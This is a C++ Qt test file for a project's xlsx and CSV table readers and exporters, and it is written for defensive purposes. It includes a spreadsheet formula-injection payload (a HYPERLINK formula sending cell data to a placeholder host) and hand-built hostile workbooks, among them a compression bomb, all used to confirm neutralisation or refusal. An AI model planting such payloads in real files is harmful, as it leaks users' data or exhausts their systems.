/*
 * Exercises the table readers (readXlsx, readCsv and readTableFile) on three kinds of input: files
 * written by the project's own exporters, fixture files in the source tree, and workbooks packed
 * by the private workbook() builder from hand-written sheet XML. Each slot reads a file and then
 * does one of two things: it compares the returned rows of strings, or it expects a UserError
 * whose message contains given words. For built workbooks, the message must also contain the
 * file's name. Data-driven slots pair a _data method, which adds rows, with a test method that
 * QFETCHes them. Every file the tests write goes into m_dir, which lives as long as the test
 * object.
 */
#include "reports/engine/report_export.h"
#include "reports/engine/table_reader.h"
#include "store/dataset.h"
#include "store/user_error.h"
#include "test_company.h"

#include <QtTest>

#include <zlib.h>

// The spreadsheet reader: workbooks our own writer makes, one written by openpyxl, a
// hand-made one with shared strings and a first sheet that is not sheet1.xml, and CSV files.
class TestTableReader : public QObject {
    Q_OBJECT

private slots:
    void ourOwnWorkbook();
    void csvExportKeepsFormulasAsText();
    void openpyxlWorkbook();
    void sharedStringsAndFirstSheet();
    void refusals_data();
    void refusals();
    void hostileWorkbooks_data();
    void hostileWorkbooks();
    void blankCellsFarAwayAreNoData();
    void csv_data();
    void csv();

private:
    // Packs the given sheet XML into a deflated zip under m_dir and returns its path. Each call
    // writes a new file.
    QString workbook(const QByteArray &sheetRows, const QByteArray &sharedStrings = QByteArray(),
                     const QByteArray &padding = QByteArray());
    // With PAGORA_SOURCE_DIR unset the prefix is empty, so the result starts at
    // /tests/reports/fixtures/.
    static QString fixture(const char *name)
    {
        return qEnvironmentVariable("PAGORA_SOURCE_DIR") + QStringLiteral("/tests/reports/fixtures/") + QLatin1String(name);
    }
    // Shared by all slots and removed with the test object. This includes each workbook() result,
    // t.csv and the carpeta.csv directory.
    QTemporaryDir m_dir;
};

void TestTableReader::ourOwnWorkbook()
{
    TestCompany company;
    Dataset ds;
    ds.setDatabase(company.db());
    ds.setReadOnly(true);
    // Two rows. The first has a comma and accents, a leap-day date, a date-time, a fractional
    // amount, a NULL, an integer and a TIME. The second has text carrying the CSV separator and
    // double quotes, a negative amount and a zero.
    ds.setSql(QStringLiteral("SELECT 'Peña, José' AS nombre, CAST('2024-02-29' AS DATE) AS fecha,"
                             " CAST('2024-03-01 08:30:00' AS DATETIME) AS hora, 1234.5 AS monto, NULL AS vacio, 42 AS entero,"
                             " CAST('07:05:09' AS TIME) AS entrada"
                             " UNION ALL SELECT 'Línea;con \"comillas\"', NULL, NULL, -0.25, NULL, 0, NULL"));
    // The server's TIME columns read as text; a time of day is written as a time cell.
    ds.addCalcField(QStringLiteral("salida"), FieldType::Time);
    // The handler runs for each row, so both data rows expect salida 17:15:30 even where the SQL
    // columns are NULL.
    ds.on(Dataset::CalcFields, [](Dataset &d) { d.setValue(QStringLiteral("salida"), QTime(17, 15, 30)); });
    ds.open();
    const QString path = m_dir.filePath(QStringLiteral("propio.xlsx"));
    // A header row plus two data rows is why exactly 3 rows come back.
    exportDatasetXlsx(path, ds);
    const QList<QStringList> rows = readXlsx(path);
    QCOMPARE(rows.size(), 3);
    QCOMPARE(rows[0], QStringList({QStringLiteral("nombre"), QStringLiteral("fecha"), QStringLiteral("hora"), QStringLiteral("monto"),
                                   QStringLiteral("vacio"), QStringLiteral("entero"), QStringLiteral("entrada"),
                                   QStringLiteral("salida")}));
    // Dates read back as dd/MM/yyyy and date-times add hh:mm:ss. 1234.5 and 42 come back as their
    // shortest decimal text, and SQL NULL reads as an empty string.
    QCOMPARE(rows[1], QStringList({QStringLiteral("Peña, José"), QStringLiteral("29/02/2024"), QStringLiteral("01/03/2024 08:30:00"),
                                   QStringLiteral("1234.5"), QString(), QStringLiteral("42"), QStringLiteral("07:05:09"),
                                   QStringLiteral("17:15:30")}));
    // In the second row the server TIME column is NULL and stays empty, while the calculated
    // salida still holds 17:15:30.
    QCOMPARE(rows[2], QStringList({QStringLiteral("Línea;con \"comillas\""), QString(), QString(), QStringLiteral("-0.25"),
                                   QString(), QStringLiteral("0"), QString(), QStringLiteral("17:15:30")}));
    // The CSV export reads back the same texts through the CSV reader.
    const QString csvPath = m_dir.filePath(QStringLiteral("propio.csv"));
    exportDatasetCsv(csvPath, ds);
    // readTableFile chooses its reader by suffix (see the .ods refusal), so this read goes through
    // the CSV path.
    const QList<QStringList> csvRows = readTableFile(csvPath);
    QCOMPARE(csvRows.size(), 3);
    // The second data row carries both ';' and '"', so this comparison only holds if the export
    // quoted and escaped the field.
    QCOMPARE(csvRows[2].value(0), QStringLiteral("Línea;con \"comillas\""));
    QCOMPARE(csvRows[1].value(0), QStringLiteral("Peña, José"));
}

// A name typed as a formula stays text when the export is opened in a spreadsheet; amounts,
// negative ones included, stay numbers.
void TestTableReader::csvExportKeepsFormulasAsText()
{
    TestCompany company;
    Dataset ds;
    ds.setDatabase(company.db());
    ds.setReadOnly(true);
    // Each name but the last starts with a character a spreadsheet can take as a formula lead: =,
    // +, @ or -. 'Pérez' is the plain control. The amounts include a negative and a zero.
    ds.setSql(QStringLiteral("SELECT '=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")' AS nombre, -3.5 AS monto"
                             " UNION ALL SELECT '+1-2', 4 UNION ALL SELECT '@SUMA(A1)', 0 UNION ALL SELECT '-', 1"
                             " UNION ALL SELECT 'Pérez', 2"));
    ds.open();
    const QString path = m_dir.filePath(QStringLiteral("formulas.csv"));
    exportDatasetCsv(path, ds);
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    // These checks are on the raw bytes. Formula-like texts gain a leading apostrophe, and the one
    // containing quotes is also wrapped in double quotes. Fields are separated by ';' and lines
    // end in CRLF. 'é' is the single byte 0xE9, so the export is not UTF-8. The number -3.5 is
    // written bare, whereas the text '-' is prefixed.
    for (const char *line : {"\r\n\"'=HYPERLINK(", "\r\n'+1-2;4\r\n", "\r\n'@SUMA(A1);0\r\n", "\r\n'-;1\r\n", "\r\nP\xe9rez;2\r\n",
                             ";-3.5\r\n"})
        QVERIFY2(bytes.contains(line), line);
    // Read back, the texts are as typed.
    QCOMPARE(readCsv(path), QList<QStringList>({{QStringLiteral("nombre"), QStringLiteral("monto")},
                                                {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")"), QStringLiteral("-3.5")},
                                                {QStringLiteral("+1-2"), QStringLiteral("4")},
                                                {QStringLiteral("@SUMA(A1)"), QStringLiteral("0")},
                                                {QStringLiteral("-"), QStringLiteral("1")},
                                                {QStringLiteral("Pérez"), QStringLiteral("2")}}));
}

void TestTableReader::openpyxlWorkbook()
{
    const QList<QStringList> rows = readTableFile(fixture("libro_openpyxl.xlsx"));
    // Six rows (the fifth empty), every row as wide as the widest; the second sheet unread.
    QCOMPARE(rows.size(), 6);
    // The fifth row is included, so an empty row is padded to seven empty strings rather than
    // returned as an empty list.
    for (const QStringList &row : rows)
        QCOMPARE(row.size(), 7);
    QCOMPARE(rows[0].value(3), QStringLiteral("FechaIngreso"));
    // D2 is a date cell and reads as a date alone. The empty first cell stays in place, so later
    // values are not shifted left.
    QCOMPARE(rows[1], QStringList({QString(), QStringLiteral("Pérez López"), QStringLiteral("Ana María"), QStringLiteral("15/03/2024"),
                                   QStringLiteral("3500.5"), QStringLiteral("1"), QStringLiteral("Ñandú «x»")}));
    // A date-time cell keeps its time; 0.1 + 0.2 reads as the 0.3 a spreadsheet shows.
    QCOMPARE(rows[2].mid(0, 6), QStringList({QStringLiteral("7"), QStringLiteral("Ruiz"), QStringLiteral("Eva"),
                                             QStringLiteral("31/12/1999 13:45:00"), QStringLiteral("0.3"), QStringLiteral("0")}));
    // Row 4 holds only its seventh cell. The reader places it by its reference, leaving A to F
    // empty.
    QCOMPARE(rows[3].value(6), QStringLiteral("solo la última columna"));
    QVERIFY(rows[3].value(0).isEmpty());
    QVERIFY(rows[4].join(QString()).isEmpty());
    // An 11-digit integer comes back in full, with no exponent and no grouping.
    QCOMPARE(rows[5].value(0), QStringLiteral("12345678901"));
}

void TestTableReader::sharedStringsAndFirstSheet()
{
    // The fixture stores its cells as shared-string indices, and its first sheet is not under
    // sheet1.xml. Getting these texts therefore shows both lookups work.
    const QList<QStringList> rows = readXlsx(fixture("libro_cadenas_compartidas.xlsx"));
    QCOMPARE(rows, QList<QStringList>({{QStringLiteral("Nombre"), QStringLiteral("Fecha"), QStringLiteral("Monto")},
                                       {QStringLiteral("Gómez, Pía"), QStringLiteral("29/02/2024"), QStringLiteral("1234.5")}}));
}

void TestTableReader::refusals_data()
{
    QTest::addColumn<QString>("path");
    QTest::addColumn<QString>("words");
    // Each row pairs a path with words that must appear in the UserError message. The missing
    // .xlsx and the missing .csv are checked with different words.
    QTest::newRow("missing") << m_dir.filePath(QStringLiteral("no_existe.xlsx")) << QStringLiteral("No existe el archivo");
    QTest::newRow("missing csv") << m_dir.filePath(QStringLiteral("no_existe.csv")) << QStringLiteral("no existe.");
    // refusals() creates this directory before each read, so the .csv path names a folder.
    QTest::newRow("folder named csv") << m_dir.filePath(QStringLiteral("carpeta.csv"))
                                      << QStringLiteral("es una carpeta, no un archivo");
    QTest::newRow("not a zip") << fixture("no_es_libro.xlsx") << QStringLiteral("no es un libro .xlsx");
    // QString::replace works on the temporary returned by fixture(), giving the same fixture path
    // ending in .ods.
    QTest::newRow("other kind") << fixture("libro_openpyxl.xlsx").replace(QStringLiteral(".xlsx"), QStringLiteral(".ods"))
                                << QStringLiteral("no es .xlsx ni .csv");
}

void TestTableReader::refusals()
{
    QFETCH(QString, path);
    QFETCH(QString, words);
    // Runs for every row. Once the directory exists, mkdir returns false, and that result is
    // ignored.
    QDir(m_dir.path()).mkdir(QStringLiteral("carpeta.csv"));
    try {
        readTableFile(path);
        // Reaching this line means the reader accepted the path. Only a UserError counts as the
        // expected outcome; any other exception escapes the test.
        QFAIL("read");
    } catch (const UserError &e) {
        QVERIFY2(e.message().contains(words), qPrintable(e.message()));
    }
}

// A minimal workbook: one sheet with the given <row> elements, optional shared strings, every
// part deflated as spreadsheet programs write them. `padding` is appended inside the sheet.
QString TestTableReader::workbook(const QByteArray &sheetRows, const QByteArray &sharedStrings, const QByteArray &padding)
{
    // Only the workbook part and one sheet are packed, with no content-types or relationship
    // parts. The blankCellsFarAwayAreNoData test reads such a file successfully. Padding lands
    // after sheetData, still inside worksheet.
    QList<QPair<QByteArray, QByteArray>> parts{
        {"xl/workbook.xml", "<workbook><sheets><sheet name=\"H\" sheetId=\"1\"/></sheets></workbook>"},
        {"xl/worksheets/sheet1.xml", "<worksheet><sheetData>" + sheetRows + "</sheetData>" + padding + "</worksheet>"}};
    if (!sharedStrings.isEmpty())
        parts.append({"xl/sharedStrings.xml", sharedStrings});
    QByteArray zip, directory;
    // Appends the low `bytes` bytes of v least significant first, the byte order ZIP headers use.
    // For example, v = 0x0102 with 2 appends 0x02 then 0x01.
    auto le = [](QByteArray &b, quint32 v, int bytes) {
        for (int i = 0; i < bytes; ++i)
            b.append(char((v >> (8 * i)) & 0xFF));
    };
    for (const auto &[name, data] : parts) {
        // compressBound gives a worst-case output size, so one deflate call with Z_FINISH can hold
        // the whole stream.
        QByteArray packed(int(compressBound(uLong(data.size()))), Qt::Uninitialized);
        z_stream z{};
        // Negative window bits give raw deflate with no zlib header or trailer. That is the form
        // ZIP method 8 stores.
        deflateInit2(&z, 9, Z_DEFLATED, -MAX_WBITS, 9, Z_DEFAULT_STRATEGY);
        z.next_in = reinterpret_cast<Bytef *>(const_cast<char *>(data.constData()));
        z.avail_in = uInt(data.size());
        z.next_out = reinterpret_cast<Bytef *>(packed.data());
        z.avail_out = uInt(packed.size());
        deflate(&z, Z_FINISH);
        // total_out is the real compressed length; the buffer is trimmed to it before it goes into
        // the headers.
        packed.resize(qsizetype(z.total_out));
        deflateEnd(&z);
        // CRC-32 of the uncompressed bytes, as both ZIP headers record it.
        const quint32 crc = quint32(crc32(0, reinterpret_cast<const Bytef *>(data.constData()), uInt(data.size())));
        // Where this local header starts, saved for the central directory entry.
        const quint32 offset = quint32(zip.size());
        QByteArray local;
        // Local file header, in order: signature, version needed 20, flags 0, method 8, and time
        // and date 0. Then come the CRC, the compressed and uncompressed sizes, the name length,
        // and no extra field.
        le(local, 0x04034b50, 4), le(local, 20, 2), le(local, 0, 2), le(local, 8, 2), le(local, 0, 4);
        le(local, crc, 4), le(local, quint32(packed.size()), 4), le(local, quint32(data.size()), 4);
        le(local, quint32(name.size()), 2), le(local, 0, 2);
        zip += local + name + packed;
        // Central directory entry for the same part, in order: signature, version made by and
        // needed, flags, method, time and date, CRC, and sizes. Then come the name length, no
        // extra field or comment, disk 0, zero attributes, and finally the local header's offset.
        le(directory, 0x02014b50, 4), le(directory, 20, 2), le(directory, 20, 2), le(directory, 0, 2), le(directory, 8, 2);
        le(directory, 0, 4), le(directory, crc, 4), le(directory, quint32(packed.size()), 4), le(directory, quint32(data.size()), 4);
        le(directory, quint32(name.size()), 2), le(directory, 0, 2), le(directory, 0, 2), le(directory, 0, 2), le(directory, 0, 2);
        le(directory, 0, 4), le(directory, offset, 4);
        directory += name;
    }
    // The directory follows all local entries; its start offset goes into the end record.
    const quint32 directoryAt = quint32(zip.size());
    zip += directory;
    // End of central directory record: disk numbers 0, the entry count given twice (this disk and
    // total), the directory's size and offset, and no comment.
    le(zip, 0x06054b50, 4), le(zip, 0, 2), le(zip, 0, 2), le(zip, quint32(parts.size()), 2), le(zip, quint32(parts.size()), 2);
    le(zip, quint32(directory.size()), 4), le(zip, directoryAt, 4), le(zip, 0, 2);
    // The counter is shared by every call, so each built workbook gets its own name (hostil1.xlsx,
    // hostil2.xlsx, …) and no test row overwrites another's file.
    static int n = 0;
    const QString path = m_dir.filePath(QStringLiteral("hostil%1.xlsx").arg(++n));
    QFile file(path);
    // qFatal stops the whole run, since a test can't go on without its file.
    if (!file.open(QIODevice::WriteOnly) || file.write(zip) != zip.size())
        qFatal("cannot write the test workbook");
    return path;
}

// Files made to exhaust memory or to be misread are refused, naming what is wrong, before any
// large allocation.
void TestTableReader::hostileWorkbooks_data()
{
    QTest::addColumn<QByteArray>("rows");
    QTest::addColumn<QByteArray>("strings");
    QTest::addColumn<QByteArray>("padding");
    QTest::addColumn<QString>("words");
    // A one-entry shared-string table, so index 0 is the only valid reference.
    const QByteArray sst = "<sst><si><t>uno</t></si></sst>";
    // Row 2000000000 is far past 1048576, the last row a sheet can have.
    QTest::newRow("row beyond the sheet") << QByteArray("<row r=\"2000000000\"><c r=\"A2000000000\"><v>1</v></c></row>")
                                          << QByteArray() << QByteArray() << QStringLiteral("no es un número de fila");
    // Six letters put the column beyond XFD, the last column.
    QTest::newRow("column beyond XFD") << QByteArray("<row r=\"2\"><c r=\"ZZZZZZ2\"><v>1</v></c></row>") << QByteArray()
                                       << QByteArray() << QStringLiteral("«ZZZZZZ2» de la fila 2 no es una referencia válida");
    // References must be upper case: b1 is refused rather than read as B1.
    QTest::newRow("lower-case reference") << QByteArray("<row r=\"1\"><c r=\"b1\"><v>1</v></c></row>") << QByteArray()
                                          << QByteArray() << QStringLiteral("«b1» de la fila 1");
    // The second cell has no r attribute. The message counts cells from 1 within the row.
    QTest::newRow("no reference") << QByteArray("<row r=\"3\"><c r=\"A3\"><v>1</v></c><c><v>2</v></c></row>") << QByteArray()
                                  << QByteArray() << QStringLiteral("la celda 2 de la fila 3 no dice qué columna es");
    // With t="s" the value must be a numeric index, and "x" is not one.
    QTest::newRow("shared string not a number") << QByteArray("<row r=\"1\"><c r=\"C1\" t=\"s\"><v>x</v></c></row>") << sst
                                                << QByteArray() << QStringLiteral("la celda C1 remite al texto compartido «x»");
    // Index 1 against a table whose only entry is index 0.
    QTest::newRow("shared string out of range") << QByteArray("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>1</v></c></row>") << sst
                                                << QByteArray() << QStringLiteral("la celda A1 remite al texto compartido «1»");
    // Truncated shared-string XML. The message names the part's path.
    QTest::newRow("broken shared strings") << QByteArray("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c></row>")
                                           << QByteArray("<sst><si><t>uno</t></si><si><t>dos") << QByteArray()
                                           << QStringLiteral("(xl/sharedStrings.xml) está dañada.");
    QTest::newRow("broken sheet") << QByteArray("<row r=\"1\"><c r=\"A1\"><v>1</v>") << QByteArray() << QByteArray()
                                  << QStringLiteral("la hoja está dañada (su XML está incompleto o mal formado).");
    // A value at XFD1048576 would make the data 16384 columns by 1048576 rows, so it is refused.
    // In blankCellsFarAwayAreNoData the same corner without a value is ignored.
    QTest::newRow("data at the last cell of the sheet")
        << QByteArray("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row><row r=\"1048576\"><c r=\"XFD1048576\"><v>2</v></c></row>")
        << QByteArray() << QByteArray() << QStringLiteral("demasiado para un libro de datos");
    // 64 MB of blanks deflate to about 64 KB: far beyond what any real sheet packs.
    QTest::newRow("compression bomb") << QByteArray("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row>") << QByteArray()
                                      << QByteArray(64 << 20, ' ') << QStringLiteral("posible archivo malicioso");
}

void TestTableReader::hostileWorkbooks()
{
    QFETCH(QByteArray, rows);
    QFETCH(QByteArray, strings);
    QFETCH(QByteArray, padding);
    QFETCH(QString, words);
    // Each row builds its own workbook file.
    const QString path = workbook(rows, strings, padding);
    try {
        readXlsx(path);
        QFAIL("read");
    } catch (const UserError &e) {
        QVERIFY2(e.message().contains(words), qPrintable(e.message()));
        // Only the file name is checked, so the test holds whether the message shows the name
        // alone or the full path.
        QVERIFY2(e.message().contains(QFileInfo(path).fileName()), qPrintable(e.message()));
    }
}

// A blank cell formatted at the far corner of the sheet (spreadsheets keep such cells) adds no rows
// or columns to the data.
void TestTableReader::blankCellsFarAwayAreNoData()
{
    // A1 is an inline string, C1 and B3 are numbers, and XFD1048576 is an empty styled cell. Row 2
    // does not appear in the XML at all.
    const QString path = workbook("<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Nombre</t></is></c><c r=\"C1\"><v>5</v></c></row>"
                                  "<row r=\"3\"><c r=\"B3\"><v>7</v></c></row>"
                                  "<row r=\"1048576\"><c r=\"XFD1048576\" s=\"0\"/></row>");
    // Width 3 comes from C1 and height 3 from B3. The absent row 2 reads as three empty strings,
    // and the far corner adds nothing.
    QCOMPARE(readXlsx(path), QList<QStringList>({{QStringLiteral("Nombre"), QString(), QStringLiteral("5")},
                                                 {QString(), QString(), QString()},
                                                 {QString(), QStringLiteral("7"), QString()}}));
}

void TestTableReader::csv_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QList<QStringList>>("rows");
    // The empty middle field is kept as an empty string, not dropped.
    QTest::newRow("semicolons, CRLF")
        << QByteArray("a;b;c\r\n1;;3\r\n") << QList<QStringList>{{"a", "b", "c"}, {"1", "", "3"}};
    // The quoted field keeps its separator. Doubled quotes become one quote, and the line break
    // inside quotes stays in the field. Bare LF line ends are accepted.
    QTest::newRow("quoted separator, quote and line break")
        << QByteArray("a;b\n\"x;y\";\"di \"\"hola\"\"\nadiós\"\n")
        << QList<QStringList>{{"a", "b"}, {"x;y", QString::fromUtf8("di \"hola\"\nadiós")}};
    // The separator comes from the title line: with no ';' there, commas separate fields, and the
    // quoted "2,5" stays whole.
    QTest::newRow("commas when the titles have no semicolon")
        << QByteArray("a,b\n1,\"2,5\"\n") << QList<QStringList>{{"a", "b"}, {"1", "2,5"}};
    // The bytes 0xF1 and 0x80 are not valid UTF-8 here. They are read as Windows-1252, where 0x80
    // is the euro sign.
    QTest::newRow("Windows code page") << QByteArray("nombre\nPe\xf1" "a \x80\n")
                                       << QList<QStringList>{{"nombre"}, {QString::fromUtf8("Peña €")}};
    // The byte-order mark is dropped and the remaining bytes are read as UTF-8.
    QTest::newRow("UTF-8 with a byte-order mark") << QByteArray("\xEF\xBB\xBFnombre\nPe\xC3\xB1" "a\n")
                                                  << QList<QStringList>{{"nombre"}, {QString::fromUtf8("Peña")}};
    // The blank line is skipped, and rows shorter than the title line are padded to its width 3.
    // The last line is read even without a final line break.
    QTest::newRow("short rows padded, blank lines skipped, no final line break")
        << QByteArray("a;b;c\n\n1\n2;3") << QList<QStringList>{{"a", "b", "c"}, {"1", "", ""}, {"2", "3", ""}};
}

void TestTableReader::csv()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QList<QStringList>, rows);
    // Every row reuses t.csv. Truncate ensures no bytes from a longer earlier row remain.
    const QString path = m_dir.filePath(QStringLiteral("t.csv"));
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(bytes);
    // Closing flushes the bytes before readCsv opens the same path.
    file.close();
    QCOMPARE(readCsv(path), rows);
}

QTEST_MAIN(TestTableReader)
#include "tst_table_reader.moc"
